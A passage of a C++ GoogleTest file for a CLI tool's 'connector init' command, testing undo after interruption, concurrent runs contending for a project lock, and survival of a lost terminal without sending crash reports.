  const std::vector<std::string> init = {"connector", "init", "mydb", "--hub-connector", "trelvo/bulky"};
  const fs::path dir = box.At("app/connector/mydb");
  const auto before = Tree(box.work());
  std::optional<size_t> leftWhenEnvBack;
  RunResult r = box.RunWhile(init, [&](pid_t qox) {
    if (!WaitForFiles(dir, 400)) return;
    leftWhenEnvBack = TerminateTillTheEnvFileIsBack(box, qox, dir, before.at(".env"));
  });
  ExpectUndoneEnvFileFirst(box, r, leftWhenEnvBack, before);
  for (const char* slow : {"TRELVO_QOX_TEST_SLOW_CREATE", "TRELVO_QOX_TEST_SLOW_REMOVE"}) box.env.erase(slow);
  RunResult again = box.Run(init);
  EXPECT_EQ(again.status, 0) << again.err;
}

// Two runs of the same `connector init` at once in one project, round after
// round: one succeeds, the other fails at once (the project's lock is held,
// or the directory is the winner's by then) and leaves the winner's files
// as they are: the whole connector, its link, and one token in the env file.
TEST_F(ConnectorInitUndo, TwoRunsAtOnceNeverBreakTheProject) {
  const std::vector<std::string> init = {"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml",
                                         "--hub-connector", "trelvo/postgres"};
  box.env["TRELVO_QOX_TEST_SLOW_CREATE"] = "20";  // the runs overlap for a while
  const auto before = Tree(box.work());
  for (int round = 0; round < 4; ++round) {
    SCOPED_TRACE(Sprintf("round %d", round));
    RunResult second;
    RunResult first = box.RunWhile(init, [&](pid_t) { second = box.Run(init); });
    const bool firstWon = first.status == 0;
    const RunResult& won = firstWon ? first : second;
    const RunResult& lost = firstWon ? second : first;
    ASSERT_EQ(won.status, 0) << first.err << second.err;
    EXPECT_EQ(lost.status, 1) << lost.err;
    EXPECT_TRUE(Has(lost.err, "another qox run is changing the project (it holds \\\".qox.lock\\\")") ||
                Has(lost.err, "is not empty"))
        << lost.err;
    const std::string env = box.ReadFile(".env");
    const size_t at = env.find("APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET=");
    ASSERT_NE(at, std::string::npos) << env;
    EXPECT_EQ(env.find("APP_MYDB_TRELVO_SERVICE_TOKEN_SECRET=", at + 1), std::string::npos) << env;
    for (const char* file : {"app/connector/mydb/connector.yaml", "app/connector/mydb/compose.yaml",
                             "app/connector/mydb/configuration.json", "app/metadata/mydb.vqd"}) {
      EXPECT_TRUE(fs::exists(box.At(file))) << file;
    }
    EXPECT_FALSE(fs::exists(box.At(".qox.lock")));
    // Back to the project as it was, for the next round.
    fs::remove_all(box.At("app/connector"));
    fs::remove_all(box.At("app/metadata"));
    for (const auto& [path, content] : before)
      if (content != "/") box.WriteFile(path, content);
    ASSERT_EQ(Tree(box.work()), before);
  }
}

// The terminal closes under a run whose hang-up is ignored (started under
// nohup, or by a multiplexer that ends without signalling its jobs): from
// then on its writes to the terminal fail. That is no crash: no crash report
// is sent, the run finishes its work without its output and ends with the
// status the work earned.
TEST_F(ConnectorInitUndo, LostTerminalUnderAnIgnoredHangupIsNoCrash) {
  FakeServer sink;
  std::atomic<int> reports{0};
  sink.server().Post(R"(/api/(\d+)/store/)", [&](const httplib::Request&, httplib::Response& w) {
    ++reports;
    w.set_content("{}", "application/json");
  });
  sink.Start();
  box.env["TRELVO_QOX_CRASH_REPORT_DSN"] = "http://k@127.0.0.1:" + std::to_string(sink.port()) + "/3";
  constexpr int kFiles = 600;
  hub.AddPackage("trelvo", "bulky", "v1.0.0", BulkyPackage(kFiles));
  box.WriteFile("compose.yaml", "services: {}\n");
  box.env["TRELVO_QOX_TEST_SLOW_CREATE"] = "5";
  const fs::path dir = box.At("app/connector/mydb");
  bool hungUp = false;
  PtyResult r = RunInPtyWhile(
      box,
      {"connector", "init", "mydb", "--subgraph", "./app/subgraph.yaml", "--hub-connector", "trelvo/bulky",
       "--add-to-compose-file", "compose.yaml"},
      [&](const PtyControl& c) {
        if (!WaitForFiles(dir, 50)) return;
        c.HangUp();
        hungUp = true;
      },
      {.IgnoreHangup = true});
  ASSERT_TRUE(hungUp) << r.output;
  EXPECT_EQ(r.status, 0) << r.output;
  EXPECT_EQ(reports.load(), 0);
  EXPECT_EQ(FilesUnder(dir / "src"), static_cast<size_t>(kFiles));
  EXPECT_TRUE(fs::exists(dir / "compose.yaml"));
  EXPECT_NE(box.ReadFile("compose.yaml").find("connector/mydb/compose.yaml"), std::string::npos);
  EXPECT_NE(box.ReadFile("app/subgraph.yaml").find("connector/mydb/connector.yaml"), std::string::npos);
  EXPECT_TRUE(fs::exists(box.At("app/metadata/mydb.vqd")));
  EXPECT_NE(box.ReadFile(".env").find("APP_MYDB_"), std::string::npos);
}

}  // namespace
}  // namespace qox::testing::connector_init_test
